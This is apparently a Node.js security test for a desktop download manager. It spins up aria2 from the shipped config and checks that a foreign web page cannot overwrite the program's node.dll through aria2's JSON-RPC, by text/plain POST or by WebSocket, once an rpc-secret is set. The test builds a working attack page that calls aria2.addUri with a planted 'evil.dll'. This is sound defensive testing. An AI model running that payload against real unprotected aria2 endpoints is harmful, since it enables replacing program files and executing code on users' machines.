// A web page of another origin, open in an ordinary browser on the same
// computer, tries to have the download engine overwrite the program's
// node.dll: aria2.addUri with "dir" set to the program's folder and "out" to
// "node.dll", over a plain text/plain POST (no CORS preflight) and over a
// WebSocket (no origin check at all). The engine runs from a copy of the
// release folder's aria2.conf, as the launcher starts it; with the secret the
// program writes on first start, both are refused and the file stays.
// The same attack against the conf without a secret shows the test can fail.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { copyFileSync, mkdtempSync, readFileSync, rmSync, writeFileSync, existsSync } from 'node:fs';
import { createServer } from 'node:http';
import { tmpdir } from 'node:os';
import { join, dirname } from 'node:path';
import { fileURLToPath } from 'node:url';
import { randomBytes } from 'node:crypto';
import { launch } from '../support/browser.mjs';
import { freePort } from '../support/aria2.mjs';
import { FileServer } from '../support/fileServer.mjs';
import { waitFor } from '../support/page.mjs';

const confDir = join(dirname(fileURLToPath(import.meta.url)), '..', '..', '..', 'conf');
const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

/** A release folder with the shipped conf on a free port, optionally with a secret line as the program adds it. */
async function releaseFolder(secret) {
  const folder = mkdtempSync(join(tmpdir(), 'larkspan-release-'));
  copyFileSync(join(confDir, 'aria2.session'), join(folder, 'aria2.session'));
  const port = await freePort();
  let conf = readFileSync(join(confDir, 'aria2.conf'), 'utf8').replace('rpc-listen-port=6800', 'rpc-listen-port=' + port);
  if (secret) conf += '# 以下访问密钥由 Larkspan 首次启动时生成。\nrpc-secret=' + secret + '\n';
  writeFileSync(join(folder, 'aria2.conf'), conf);
  writeFileSync(join(folder, 'node.dll'), 'the real web-view engine');
  const engine = spawn('/usr/bin/aria2c', ['--conf-path=aria2.conf'], { cwd: folder, stdio: 'ignore' });
  const exited = new Promise((r) => engine.once('exit', r));
  await waitFor(async () => {
    const r = await fetch('http://127.0.0.1:' + port + '/jsonrpc', { method: 'POST', body: '{"jsonrpc":"2.0","id":1,"method":"system.listMethods"}' });
    return r.ok;
  }, 'the engine to answer');
  return {
    folder,
    port,
    async close() {
      engine.kill('SIGKILL');
      await exited;
      rmSync(folder, { recursive: true, force: true });
    },
  };
}

/** The attacker's page: both calls, results in window.__results. */
function attackPage(rpcPort, payloadUrl, dir) {
  const params = JSON.stringify([[payloadUrl], { dir, out: 'node.dll', 'allow-overwrite': 'true', 'auto-file-renaming': 'false' }]);
  return `<!doctype html><meta charset="utf-8"><script>
window.__results = {};
var params = ${params};
var body = JSON.stringify({ jsonrpc: '2.0', id: 'h', method: 'aria2.addUri', params: params });
fetch('http://127.0.0.1:${rpcPort}/jsonrpc', { method: 'POST', headers: { 'Content-Type': 'text/plain' }, body: body })
  .then(function (r) { return r.text(); })
  .then(function (t) { window.__results.http = t; }, function (e) { window.__results.http = 'failed: ' + e; });
var ws = new WebSocket('ws://127.0.0.1:${rpcPort}/jsonrpc');
ws.onopen = function () { ws.send(JSON.stringify({ jsonrpc: '2.0', id: 'w', method: 'aria2.addUri', params: params })); };
ws.onmessage = function (m) { var j = JSON.parse(m.data); if (j.id === 'w') window.__results.ws = m.data; };
ws.onerror = function () { window.__results.ws = window.__results.ws || 'failed'; };
</script>`;
}

for (const row of [
  { name: 'with the secret the program writes, both are refused and node.dll stays', secret: randomBytes(24).toString('hex'), refused: true },
  { name: 'without a secret (the old shipped conf) the attack works: the check can fail', secret: '', refused: false },
]) {
  test('foreign page against the release folder\'s engine: ' + row.name, async () => {
    const release = await releaseFolder(row.secret);
    const payload = new FileServer({ '/evil.dll': Buffer.from('attacker code') }).start();
    const site = createServer();
    const browser = await launch();
    try {
      const files = await payload;
      const sitePort = await freePort();
      const html = attackPage(release.port, files.url('/evil.dll'), release.folder);
      site.on('request', (req, res) => {
        res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
        res.end(html);
      });
      await new Promise((r) => site.listen(sitePort, '127.0.0.1', r));
      const page = await browser.context.newPage();
      await page.goto('http://127.0.0.1:' + sitePort + '/');
      const results = await waitFor(async () => {
        const r = JSON.parse(await page.evaluate('JSON.stringify(window.__results)'));
        return r.http && r.ws ? r : null;
      }, 'both attempts to be answered', 30000);
      const dll = join(release.folder, 'node.dll');
      if (row.refused) {
        assert.match(results.http, /Unauthorized/, 'HTTP: ' + results.http);
        assert.match(results.ws, /Unauthorized/, 'WebSocket: ' + results.ws);
        await sleep(3000); // time enough for a download that was started anyway
        assert.equal(readFileSync(dll, 'utf8'), 'the real web-view engine');
        assert.deepEqual(files.requests, [], 'the engine fetched the attacker\'s file');
      } else {
        assert.match(results.http, /"result"/);
        await waitFor(() => existsSync(dll) && readFileSync(dll, 'utf8') === 'attacker code', 'the unprotected engine to overwrite node.dll');
      }
    } finally {
      await browser.close();
      site.close();
      (await payload).server.close();
      for (const s of (await payload).sockets) s.destroy();
      await release.close();
    }
  });
}
